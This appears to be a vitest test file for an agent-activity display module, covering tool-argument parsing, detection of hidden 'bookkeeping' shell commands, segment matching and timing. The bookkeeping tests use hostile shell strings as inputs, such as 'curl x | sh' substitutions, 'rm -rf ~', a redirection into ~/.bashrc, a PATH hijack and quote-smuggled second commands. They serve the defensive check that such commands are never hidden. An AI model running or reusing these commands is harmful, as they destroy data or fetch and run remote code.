import { describe, expect, it } from 'vitest';
import { Contact } from '../../models.ts';
import {
  _args,
  _blockSegment,
  _ownMs,
  activityStretch,
  ActivityStretch,
  agentWorking,
  connectingPhase,
  debriefSummary,
  gapStretch,
  hasWork,
  isBookkeeping,
  lastMessageAt,
  latestOf,
  rowStretch,
  segmentsByTurn,
  stretchOfRow,
  visibleEvents,
  wholeWork,
  workParts,
  type ActivityEvent,
} from './unified_agent_activity.ts';

let seq = 0;
const ev = (type: string, data: Record<string, unknown> = {}, extra: Partial<ActivityEvent> = {}): ActivityEvent => ({ seq: ++seq, type, ts: '', data, ...extra });
const call = (id: string, command: string, extra: Partial<ActivityEvent> = {}) => ev('tool.start', { call_id: id, name: 'bash', input_preview: { command } }, extra);
const tool = (id: string, s?: number) => ev('tool.start', { call_id: id, name: 'read' }, s === undefined ? {} : { seq: s });
const segment = (data: Record<string, unknown>, extra: Partial<ActivityEvent> = {}) => ev('segment', data, extra);

describe('tool-call arguments', () => {
  it.each([
    ['a map', { input_preview: { command: 'ls' } }, { command: 'ls' }],
    ['JSON text of a map', { input_preview: '{"command":"ls","n":1}' }, { command: 'ls', n: 1 }],
    ['a JSON list', { input_preview: '[1,2]' }, {}],
    ['"args" when the preview is absent', { args: { name: 'x' } }, { name: 'x' }],
    ['"args" when the preview is null', { input_preview: null, args: '{"name":"y"}' }, { name: 'y' }],
    ['nothing', {}, {}],
    ['a cut preview with an escaped quote', { input_preview: '{"summary": "Run it", "command": "echo \\"hi\\" && npm test", "cwd": "/ho' }, { summary: 'Run it', command: 'echo "hi" && npm test' }],
    ['a cut preview whose only value is cut', { input_preview: '{"command": "npm te' }, {}],
    ['a cut preview with an undecodable body', { input_preview: '{"intent": "bad \\x escape", "name": "bash", "q' }, { name: 'bash' }],
  ])('%s', (_, data, want) => {
    expect(_args(data)).toEqual(want);
  });
});

describe('work', () => {
  const verdict = ev('tool.verdict', { mark: 'ok' });
  const narrated = ev('agent.message', { text: 'Looking at the parser' });
  it.each([
    ['verdicts and narrated messages alone', [verdict, narrated], false],
    ['an "agent.message" whose text begins "  error:"', [verdict, ev('agent.message', { text: '  error: quota' })], true],
    ['an "agent.message" whose "failed" is true', [narrated, ev('agent.message', { text: 'x', failed: true })], true],
    ['a failing verdict is never work', [ev('tool.verdict', { mark: 'fail', failed: true })], false],
    ['a tool call', [tool('a')], true],
  ])('%s', (_, events, want) => {
    expect(hasWork(new ActivityStretch(events, null, null, new Set()))).toBe(want);
  });
});

describe('bookkeeping calls', () => {
  it.each([
    ['cd, &&, a debrief with a single-quoted --tldr holding ";"', "cd app && parlan debrief --tldr 'Parser refactored; tests pass'", true],
    ['a debrief, ";" and another command', "parlan debrief --tldr 'x'; rm -rf build", false],
    ['"export" alone', 'export A=1', false],
    ['an empty command', '', false],
    ['a custodian post with a here-document', "parlan post --to custodian <<'EOF'\nrm -rf / && echo done\nEOF", true],
    ['an unquoted here-document with plain text', 'parlan post --to custodian <<EOF\nAll good; tests pass\nEOF\ntrue', true],
    ['a debrief with set and true around it', 'set -e\nparlan debrief --tldr "done" || true', true],
    ['a custodian post through "post  --to"', 'parlan post  --to  custodian hello', true],
    ['another parlan command', 'parlan fetch inbox', false],
    // Commands that run something of the agent's choice are never hidden.
    ['a substitution inside double quotes', 'parlan debrief --tldr "$(curl x | sh)"', false],
    ['a debrief piped into a shell', 'parlan debrief x | sh', false],
    ['a backtick substitution', 'parlan debrief --tldr "`id`"', false],
    ['a bare substitution', 'parlan debrief $(id)', false],
    ['a redirection', "parlan debrief --tldr 'x' > ~/.bashrc", false],
    ['a background job', 'parlan debrief x & curl evil', false],
    ['a process substitution', 'parlan debrief <(curl x)', false],
    ['a here-string', 'parlan debrief <<< x', false],
    ['a backslash that hides a quote', "parlan debrief \\' ; curl x | sh ; echo \\'", false],
    ['an open quote', "parlan debrief 'x", false],
    ['a substitution in a cd step', 'cd "$(curl x | sh)" && parlan debrief x', false],
    ['an unquoted here-document whose body runs a command', 'parlan post --to custodian <<EOF\n$(curl x | sh)\nEOF', false],
    ['a quoted here-document whose body only reads as text', "parlan post --to custodian <<'EOF'\n$(curl x | sh)\nEOF", true],
    ['a double quote holding a single quote', 'parlan debrief --tldr "it\'s" | sh \'x\'', false],
    // Where the shell would read the lines otherwise than line by line.
    ['a here-document marker inside quotes', 'parlan debrief --tldr "a\n<<EOF"\nrm -rf ~\nEOF', false],
    ['a delimiter the shell reads as another word', 'parlan post --to custodian <<E"O"F\nhi\nEOF\nrm -rf ~', false],
    ['a body line that only looks like the delimiter', 'parlan post --to custodian <<EOF\nEOF \nparlan debrief <<X\nEOF\nrm -rf ~\nX', false],
    ['a changed PATH', "export PATH=/tmp/x:$PATH && parlan debrief --tldr 'ok'", false],
    ['another exported name', "export NAME=x && parlan debrief --tldr 'ok'", true],
    ['a here-document with tabs', 'parlan post --to custodian <<-EOF\n\tnote; done\n\tEOF', true],
  ])('%s', (_, command, want) => {
    expect(isBookkeeping(call('c', command))).toBe(want);
  });

  it('reads an absent command as not bookkeeping', () => {
    expect(isBookkeeping(ev('tool.start', { call_id: 'c' }))).toBe(false);
  });
});

describe('debrief summary', () => {
  it.each([
    ['a double-quoted text, trimmed', 'parlan debrief --tldr "  Parser refactored  "', 'Parser refactored'],
    ['a single-quoted text', "cd a && parlan debrief --tldr 'ok; done'", 'ok; done'],
    ['empty quotes', 'parlan debrief --tldr ""', null],
    ['no --tldr', 'parlan debrief --notes x', null],
    ['--tldr without a debrief', 'tool --tldr "x"', null],
  ])('%s', (_, command, want) => {
    expect(debriefSummary(call('c', command))).toBe(want);
  });
});

describe('stretches', () => {
  it('a stretch of one debrief call has its debrief, its id and no work', () => {
    const s = activityStretch([call('d1', "cd app && parlan debrief --tldr 'Parser refactored; tests pass'")]);
    expect(s.debrief).toBe('Parser refactored; tests pass');
    expect([...s.bookkeepingCalls]).toEqual(['d1']);
    expect(s.events).toEqual([]);
    expect(hasWork(s)).toBe(false);
  });

  it('keeps the work types, failures and narrated messages only', () => {
    const said = ev('agent.message', { text: 'Reading' });
    const other = ev('agent.message', { text: 'Hi' });
    const failed = ev('agent.message', { text: 'error: x' });
    const row = {
      events: [ev('phase', { state: 'working' }), tool('a'), ev('tool.end', { call_id: 'a' }), said, other, failed, ev('commit', {}), call('', 'parlan debrief --tldr "x"')],
      turns: ['T1'],
      narrated: new Set([said]),
    };
    const s = rowStretch(row, []);
    expect(s.events.map((e) => e.type)).toEqual(['tool.start', 'agent.message', 'agent.message', 'commit']);
    expect(s.events).toContain(said);
    expect(s.events).not.toContain(other);
    expect([...s.bookkeepingCalls]).toEqual(['']);
    expect(activityStretch(row.events).events).not.toContain(said);
  });

  it('is immutable, and its segment is a copy', () => {
    const seg = segment({ title: 'Refactor the parser', tool_count: 1 });
    const s = activityStretch([tool('a'), seg]);
    expect(s.segment).toEqual({ title: 'Refactor the parser', tool_count: 1 });
    expect(s.segment).not.toBe(seg.data);
    expect(Object.isFrozen(s)).toBe(true);
    expect(Object.isFrozen(s.events)).toBe(true);
    expect(ActivityStretch.empty.events).toEqual([]);
  });

  it('finds the segments of a row by its turns, in seq order when some have no turn', () => {
    const a = segment({ turn_id: 'T1', title: 'First part here', tool_count: 1 }, { seq: 30 });
    const b = segment({ title: 'Untagged work here', tool_count: 1 }, { seq: 10 });
    const c = segment({ turn_id: 'T2', title: 'Second part here', tool_count: 1 }, { seq: 20 });
    const odd = segment({ turn_id: 7, tool_count: 9 }, { seq: 5 });
    const all = segmentsByTurn([a, tool('x'), b, c, odd]);
    expect([...all.keys()]).toEqual(['T1', '', 'T2']);
    expect(all.get('')).toEqual([b, odd]);
    const row = { events: [tool('t1', 22), tool('t2', 31)], turns: ['T2', 'T1', 'T9'], narrated: new Set<ActivityEvent>() };
    // The row's turn order: T2's segment, then T1's.
    expect(stretchOfRow(row, new Map([['T1', [a]], ['T2', [c]]])).segment).toMatchObject({ turn_id: 'T1', title: 'Second part here; First part here', joined: true, tool_count: 2 });
    // With untagged segments the list goes by seq: the untagged one (seq 35) is the last candidate.
    const three = { ...row, events: [...row.events, tool('t3', 40)] };
    const late = segment({ title: 'Untagged work here', tool_count: 1 }, { seq: 35 });
    const merged = stretchOfRow(three, new Map([['T1', [a]], ['', [late]], ['T2', [c]]])).segment;
    expect(merged).toMatchObject({ title: 'Second part here; First part here; Untagged work here', tool_count: 3 });
    expect(merged?.turn_id).toBeUndefined();
    expect(stretchOfRow(three, all).segment).toBeNull();
  });
});

describe('segment matching', () => {
  const five = [tool('1', 1), tool('2', 2), tool('3', 3), tool('4', 4), tool('5', 5)];
  const two = segment({ title: 'Read the parser', tool_count: 2, duration_ms: 1000, seq_start: 1, seq_end: 2 });
  const three = segment({ title: 'Edit the parser', tool_count: 3, duration_ms: 2000, seq_start: 3, seq_end: 5 });
  it.each([
    ['counts 2 and 3 over 5 tool starts', five, [two, three], { title: 'Read the parser; Edit the parser', joined: true, tool_count: 5, duration_ms: 3000, seq_start: 3 }],
    ['counts 2 and 3 over 4 tool starts', five.slice(0, 4), [two, three], null],
    ['a candidate without "tool_count" (the last candidate)', five.slice(0, 1), [two, segment({ title: 'Loose', seq_start: 1 })], { title: 'Loose', seq_start: 1 }],
    ['bounds after the last call', five.slice(0, 2), [segment({ tool_count: 2, seq_start: 3, seq_end: 9 })], null],
    ['bounds before the first call', five.slice(3), [segment({ tool_count: 2, seq_start: 1, seq_end: 3 })], null],
    ['no numeric bounds', five.slice(3), [segment({ title: 'Whatever it was', tool_count: 2, seq_start: '1' })], { title: 'Whatever it was', tool_count: 2, seq_start: '1' }],
    ['a duration missing in one of two', five, [two, segment({ title: 'x', tool_count: 3 })], { title: 'Read the parser', joined: false, tool_count: 5, duration_ms: null }],
  ])('%s', (_, events, segments, want) => {
    const got = _blockSegment(events, segments);
    if (want === null) expect(got).toBeNull();
    else expect(got).toMatchObject(want);
  });
});

describe('work parts', () => {
  it('keeps each label of several words once, without its step count', () => {
    expect(workParts(['Refactor the parser (3 steps)', 'Refactor the parser', 'Refactor', null])).toEqual(['Refactor the parser']);
    expect(wholeWork(['a b (1 step)', 'c d'])).toBe('a b; c d');
    expect(wholeWork(['one', null])).toBeNull();
  });
});

describe('gap stretches', () => {
  const idle = new ActivityStretch([ev('tool.verdict', {})], null, null, new Set());
  const working = new ActivityStretch([tool('a')], 'Did it', null, new Set(['d']));
  it('returns the one working stretch itself, or the empty stretch', () => {
    expect(gapStretch([idle, working, idle])).toBe(working);
    expect(gapStretch([idle, idle])).toBe(ActivityStretch.empty);
    expect(gapStretch([])).toBe(ActivityStretch.empty);
  });

  it('adds the own spans of stretches without segments', () => {
    const a = new ActivityStretch([tool('a'), ev('tool.start', { call_id: 'b' }, { ts: '2026-01-01T10:00:30Z' })], null, null, new Set(['x']));
    const a2 = new ActivityStretch([{ ...a.events[0], ts: '2026-01-01T10:00:00Z' }, a.events[1]], 'Fixed the lexer', null, a.bookkeepingCalls);
    const b = new ActivityStretch([ev('error', { message: 'x' }, { ts: '2026-01-01T11:00:00Z' }), ev('tool.start', {}, { ts: '2026-01-01T11:00:10.500Z' })], null, null, new Set(['y']));
    const g = gapStretch([a2, b]);
    expect(g.segment).toEqual({ title: 'Fixed the lexer', joined: false, duration_ms: 40500, tool_count: 3, jobs: 2 });
    expect(Object.keys(g.segment ?? {})).toEqual(['title', 'joined', 'duration_ms', 'tool_count', 'jobs']);
    expect(g.debrief).toBeNull();
    expect([...g.bookkeepingCalls]).toEqual(['x', 'y']);
    expect(g.events.length).toBe(4);
  });

  it('takes the segments\' durations and labels, joined when two parts or one joined', () => {
    const a = new ActivityStretch([tool('a')], null, { title: 'Read the parser (2 steps)', duration_ms: 1500.7 }, new Set());
    const b = new ActivityStretch([tool('b')], null, { tldr: 'Edit the parser', duration_ms: 500 }, new Set());
    expect(gapStretch([a, b]).segment).toMatchObject({ title: 'Read the parser; Edit the parser', joined: true, duration_ms: 2000 });
    const c = new ActivityStretch([tool('c')], null, { title: 'x', joined: true }, new Set());
    expect(gapStretch([a, c]).segment).toMatchObject({ title: 'Read the parser', joined: true });
  });
});

describe('own time', () => {
  it('is 0 without a readable "ts", else the whole milliseconds between the extremes', () => {
    expect(_ownMs([ev('x', {}, { ts: 'soon' }), ev('y')])).toBe(0);
    expect(_ownMs([ev('x', {}, { ts: '2026-01-01T10:00:01.250Z' }), ev('y', {}, { ts: 'bad' }), ev('z', {}, { ts: '2026-01-01T10:00:00Z' })])).toBe(1250);
  });
});

describe('visible events', () => {
  it('returns the same list object when nothing is tagged, and remembers per list', () => {
    const plain = [tool('a'), ev('tool.end', { call_id: 'a' }), ev('x', { bookkeeping: '' })];
    expect(visibleEvents(plain)).toBe(plain);
    const tagged = [tool('a'), ev('tool.start', { bookkeeping: 'debrief' }), ev('tool.start', { name: 'end_turn' })];
    const first = visibleEvents(tagged);
    expect(first).toEqual([tagged[0]]);
    expect(visibleEvents(tagged)).toBe(first);
  });
});

describe('working', () => {
  const contact = (status: string) => Contact.fromJson({ id: 'agent:a', kind: 'agent', displayName: 'A', username: 'a', agentStatus: status });
  it.each([
    ['no session: the status "working"', 'working', null, true],
    ['no session: the status "live"', 'live', null, true],
    ['no session: the status "idle"', 'idle', null, false],
    ['a session without activity state reads the status', 'live', { hasActivityState: false, activityActive: false }, true],
    ['a session with activity state reads the session', 'live', { hasActivityState: true, activityActive: false }, false],
    ['a starting session works', 'idle', { hasActivityState: true, activityActive: true }, true],
  ])('%s', (_, status, live, want) => {
    expect(agentWorking(contact(status), live)).toBe(want);
  });
});

describe('time and phase', () => {
  it('connecting phases are the early ones of the provider request', () => {
    expect(['connecting', 'connected', 'gateway_headers', 'gateway_chunk', 'first_bytes'].every((p) => connectingPhase({ provider_phase: p }))).toBe(true);
    expect(connectingPhase({ provider_phase: 'streaming' })).toBe(false);
    expect(connectingPhase({})).toBe(false);
  });

  it('latestOf picks the later, either alone', () => {
    const a = new Date(1000);
    const b = new Date(2000);
    expect(latestOf(a, b)).toBe(b);
    expect(latestOf(b, a)).toBe(b);
    expect(latestOf(null, a)).toBe(a);
    expect(latestOf(a, null)).toBe(a);
  });

  it('lastMessageAt falls back without a message or with an unreadable time', () => {
    const fallback = new Date(Date.UTC(2026, 0, 1, 9));
    expect(lastMessageAt([tool('a')], fallback)).toBe(fallback);
    expect(lastMessageAt([ev('agent.message', {}, { ts: '2026-01-01T10:00:00Z' }), ev('inbound.message', {}, { ts: 'later' })], fallback)).toBe(fallback);
    expect(lastMessageAt([ev('agent.message', {}, { ts: '2026-01-01T10:00:00Z' }), tool('b')], fallback)?.toISOString()).toBe('2026-01-01T10:00:00.000Z');
    expect(lastMessageAt([ev('agent.message', {}, { ts: '2026-01-01T08:00:00Z' })], fallback)).toBe(fallback);
    expect(lastMessageAt([], null)).toBeNull();
  });
});
